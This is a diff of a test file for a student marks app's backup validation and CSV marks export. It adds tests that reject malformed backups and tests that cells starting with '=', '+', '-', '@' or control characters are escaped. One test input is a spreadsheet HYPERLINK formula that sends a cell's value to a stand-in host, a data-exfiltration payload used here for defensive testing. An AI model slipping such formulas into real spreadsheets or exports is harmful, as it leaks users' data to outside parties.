@@ -21,6 +21,12 @@ describe('backup', () => {
       written: '2026-12-21T10:30:00.000Z',
     });
     expect(file).not.toMatch(/regno|erpPassword|authToken|Password/);
+    expect(readBackup(bytes(file)).regno).toBe('');
+    // Made out for the signed-in student: the register number, never a credential.
+    const owned = backupText(STORED, WRITTEN, '212221104001');
+    expect(JSON.parse(owned).regno).toBe('212221104001');
+    expect(owned).not.toMatch(/erpPassword|authToken|Password/);
+    expect(readBackup(bytes(owned)).regno).toBe('212221104001');
     const checked = readBackup(bytes(file));
     expect(checked.storedText).toBe(STORED);
     expect([...checked.semesters.keys()]).toEqual([2, 1, 3]);
@@ -45,9 +51,45 @@ describe('backup', () => {
       /newer version of the app/,
     ],
     [
-      'a semester key that is not a whole number',
+      'a semester key that is not a semester number',
       backupText('{"one":[]}', WRITTEN),
-      /member name "one" is not a whole number/,
+      /member name "one" is not a semester number/,
+    ],
+    ...['0x2', '+2', ' 3 ', '01'].map((key): [string, string, RegExp] => [
+      `the semester key ${JSON.stringify(key)}`,
+      backupText(`{${JSON.stringify(key)}:[${subject(2, 'B1', 70)}]}`, WRITTEN),
+      /is not a semester number/,
+    ]),
+    [
+      'a semester twice',
+      backupText(`{"1":[${subject(1, 'A1', 1)}],"1":[]}`, WRITTEN),
+      /semester 1 stands twice/,
+    ],
+    ['no semesters', backupText('{}', WRITTEN), /^This backup holds no semesters\.$/],
+    [
+      'semesters without a subject',
+      backupText('{"1":[],"2":[]}', WRITTEN),
+      /^This backup holds no semesters\.$/,
+    ],
+    [
+      'a negative mark',
+      backupText(`{"1":[${subject(1, 'A1', -4)}]}`, WRITTEN),
+      /"mark" must be 0 or more, found -4/,
+    ],
+    [
+      'a negative credit',
+      backupText(`{"1":[${subject(1, 'A1', 80).replace('"credit":3', '"credit":-3')}]}`, WRITTEN),
+      /"credit" must be 0 or more/,
+    ],
+    [
+      'a maximum of 0',
+      backupText(`{"1":[${subject(1, 'A1', 80).replace('"maxMarks":100', '"maxMarks":0')}]}`, WRITTEN),
+      /"maxMarks" must be 1 or more/,
+    ],
+    [
+      'a register number that is not a text',
+      backupText(STORED, WRITTEN).replace('"semesters"', '"regno":212,"semesters"'),
+      /register number is not a text/,
     ],
     [
       'a subject with a text credit',
@@ -77,6 +119,29 @@ describe('backup', () => {
 });
 
 describe('marks export', () => {
+  it.each([
+    ['=1+1'],
+    ['=HYPERLINK("http://x.test/?m="&G2,"Open")'],
+    ['+1'],
+    ['-2+3'],
+    ['@SUM(A1)'],
+    ['\t=1'],
+    ['\r=1'],
+    ['  =1'],
+    ['\u0000=1'],
+  ])('writes the cell %j as text, never as a formula', (name) => {
+    const csv = marksCsv(new Map([[1, [new SemSubject(new Subject(1, name, name, 'THEORY', 3, 100), 70)]]]));
+    const [, row] = parseCsv(csv.slice(1));
+    expect(row.slice(1, 3)).toEqual([`'${name}`, `'${name}`]);
+  });
+
+  it('leaves ordinary cells as they are', () => {
+    const csv = marksCsv(
+      new Map([[1, [new SemSubject(new Subject(1, 'CS-1', 'A = B', 'THEORY', 3, 100), 70)]]]),
+    );
+    expect(parseCsv(csv.slice(1))[1].slice(1, 3)).toEqual(['CS-1', 'A = B']);
+  });
+
   it('reads back with a CSV parser to the same cells, with GPAs and the CGPA', () => {
     const tricky = new SemSubject(
       new Subject(1, 'LAB,1', 'Lab "A"\nPart 2 — Física', 'PRACTICAL', 2, 50),
